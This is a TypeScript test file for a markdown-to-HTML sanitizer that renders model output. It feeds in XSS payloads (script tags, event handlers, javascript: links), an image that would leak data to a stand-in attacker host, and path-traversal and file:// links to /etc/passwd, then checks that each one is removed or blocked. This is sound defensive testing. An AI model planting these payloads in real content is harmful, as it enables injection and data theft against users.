import { describe, expect, it } from "vitest";
import { linkActionFor, openableWikilink, renderModelMarkdown } from "./modelHtml";

function rendered(markdown: string): HTMLDivElement {
  const div = document.createElement("div");
  div.innerHTML = renderModelMarkdown(markdown);
  return div;
}

describe("model HTML", () => {
  it.each([
    ["a script element", "Hi <script>window.ran = 1</script> there", "script"],
    ["an event handler", 'Look <b onmouseover="window.ran = 1">here</b>', "[onmouseover]"],
    ["a script URL", "[click](javascript:window.ran=1)", 'a[href^="javascript"]'],
    ["a frame", '<iframe src="https://evil.test"></iframe>', "iframe"],
    ["an image that would call out", "![x](https://evil.test/leak?data=1)", "img"],
    ["an inline style", '<span style="background:url(https://evil.test)">x</span>', "[style]"],
    ["a form", '<form action="https://evil.test"><input name="a"></form>', "form, input"],
    ["a table background that would call out", '<table background="https://evil.test/t"><tr><td>x</td></tr></table>', "[background]"],
    ["a cell background that would call out", '<table><tr><td background="https://evil.test/c">x</td><th background="https://evil.test/h">y</th></tr></table>', "[background]"],
  ])("drops %s", (_, markdown, selector) => {
    const div = rendered(markdown);
    expect(div.querySelector(selector)).toBeNull();
  });

  it("keeps formatting and wikilinks with their target and alias", () => {
    const div = rendered("## Title\n\nSee **[[projects/launch|the launch]]** and [[home]].");
    expect(div.querySelector("h2")?.textContent).toBe("Title");
    const links = [...div.querySelectorAll("span[data-wikilink]")].map((s) => [s.getAttribute("data-wikilink"), s.getAttribute("data-alias"), s.textContent]);
    expect(links).toEqual([
      ["projects/launch", "the launch", "the launch"],
      ["home", null, "home"],
    ]);
  });

  it.each([
    ["[[home]]", "span", { kind: "note", target: "home" }],
    ["[[../../etc/passwd]]", "span", { kind: "none" }],
    ["[[notes/../../x]]", "span", { kind: "none" }],
    ["[[a..b]]", "span", { kind: "note", target: "a..b" }],
    ["[site](https://example.com/a)", "a", { kind: "url", url: "https://example.com/a" }],
    ["[mail](mailto:me@example.com)", "a", { kind: "url", url: "mailto:me@example.com" }],
    ["[file](file:///etc/passwd)", "a", { kind: "none" }],
    ["[rel](other.md)", "a", { kind: "none" }],
  ])("a click on %s", (markdown, selector, action) => {
    expect(linkActionFor(rendered(markdown).querySelector(selector))).toEqual(action);
  });

  it("an empty wikilink target opens nothing; plain text is no link", () => {
    expect(openableWikilink("")).toBe(false);
    expect(linkActionFor(rendered("just text").querySelector("p"))).toBeNull();
  });
});
